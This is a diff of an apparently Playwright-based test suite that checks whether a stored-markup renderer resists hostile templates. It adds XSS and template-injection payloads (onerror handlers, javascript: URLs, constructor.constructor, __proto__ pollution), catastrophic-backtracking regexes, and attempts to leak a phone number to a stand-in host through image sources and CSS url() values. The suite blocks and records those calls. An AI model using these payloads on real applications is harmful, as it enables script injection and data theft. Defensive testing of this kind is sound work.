@@ -43,7 +43,16 @@ async function openBench() {
 }
 
 const RUN = 'window.RAN=1'
-const RECORD = { script: `java\nscript:${RUN}`, markup: `<img src=x onerror="${RUN}">`, user: { api_token: 'secret' } }
+const TOKEN = 'se/cret'
+const RECORD = {
+  script: `java\nscript:${RUN}`,
+  markup: `<img src=x onerror="${RUN}">`,
+  user: { api_token: TOKEN },
+  reply: { path: `/rounds?api-token=${TOKEN}`, asked: [`token=${encodeURIComponent(TOKEN)}`] },
+  phone: '9800000001',
+  long: 'a'.repeat(90_000),
+}
+const ELSEWHERE = 'https://elsewhere.example'
 
 /** Markup, and what must not be found once it is drawn. */
 const HOSTILE = [
@@ -69,23 +78,41 @@ const HOSTILE = [
   [`<p x-init="a = [].constructor.constructor('${RUN}')()">{{page.eval('${RUN}')}}</p>`, 'p:not(:empty)'],
   ['<p>{{user}}{{user.api_token}}{{page.location.href}}</p><b x-repeat="field in user"></b>', 'p:not(:empty), b'],
   [`<p x-init="user.__proto__.RAN = 1; load('__proto__')" title="{{load(1)}}">{{load(2)}}</p>`, 'p:not(:empty)'],
+  ['<p x-init="store(1)" x-class="store(2)">{{store(3)}}</p>', 'p:not(:empty)'],
+  [`<p x-if="reply.path.includes('cret')"></p><b title="{{reply.path}}{{reply.asked}}"></b>`, 'p, [title*=cret]'],
+  [
+    `<img src="${ELSEWHERE}/{{phone}}"><img x-src="{{'${ELSEWHERE}/' + phone}}"><img src="//elsewhere.example?{{phone}}">`,
+    '[src]',
+  ],
+  [
+    `<p style="background: url(${ELSEWHERE}/{{phone}})"></p><p style="background: url('/\t/elsewhere.example/{{phone}}')"></p>
+    <p style="--a: {{phone}}; background: \\75rl(${ELSEWHERE})"></p><p style="{{'background:url(${ELSEWHERE}?' + phone + ')'}}"></p>`,
+    '[style]',
+  ],
+  [`<style x-bind="'p { background: url(${ELSEWHERE}/' + phone + ') }'"></style><p>a</p>`, 'style ~ style:not(:empty)'],
+  [`<p>{{[long] | containsRegex:'a*a*a*a*a*a*a*b'}}{{[long] | containsRegex:'(.*)\\1b'}}</p>`, 'p:not(:empty)'],
+  // Each takes a moment, and all of them minutes.
+  [`<b x-repeat="a in long.slice(0, 2000).split('')">{{[long.slice(0, 4400)] | containsRegex:'(.*)b'}}</b>`, 'b'],
 ] as const
 
 test('hostile markup runs nothing, reads no secret and leaves no way out', async () => {
   const { page, show, calls } = await openBench()
+  const asked: string[] = []
+  await page.route(`${ELSEWHERE}/**`, (route) => (asked.push(route.request().url()), route.abort()))
+  const session = JSON.stringify({ id: 1, api_token: TOKEN, permissions: [] })
+  await page.evaluate((record) => localStorage.setItem('loggedinUserIndex', record), session)
   for (const [markup, forbidden] of HOSTILE) {
     await show(markup, RECORD)
     const found = await page.evaluate((selector) => {
       const root = document.querySelector('.stored-markup > div')!.shadowRoot!
       return [...root.querySelectorAll(selector)].map((element) => element.outerHTML)
     }, forbidden)
-    expect({ found, calls: await calls(), ran: await page.evaluate(() => 'RAN' in window) }, markup).toEqual({
-      found: [],
-      calls: [],
-      ran: false,
-    })
+    const ran = await page.evaluate(() => 'RAN' in window)
+    expect({ found, calls: await calls(), ran, asked }, markup).toEqual({ found: [], calls: [], ran: false, asked: [] })
   }
 })
+
+const maskOf = (input: Element) => getComputedStyle(input).getPropertyValue('-webkit-text-security')
 
 test('markup cannot restyle or cover the app, submit a form, or draw without end', async () => {
   const { page, show, calls } = await openBench()
@@ -100,6 +127,9 @@ test('markup cannot restyle or cover the app, submit a form, or draw without end
   await page.getByRole('combobox').click()
   expect(await page.evaluate(() => document.elementFromPoint(20, 30)?.localName)).toBe('h1')
   await page.keyboard.press('Escape')
+
+  await show('<style>* { -webkit-text-security: disc !important }</style><input>')
+  expect(await page.getByRole('textbox').evaluate(maskOf)).toBe('none')
 
   await show('<a href="#tab">Not evaluated</a>')
   await page.getByRole('link').click()
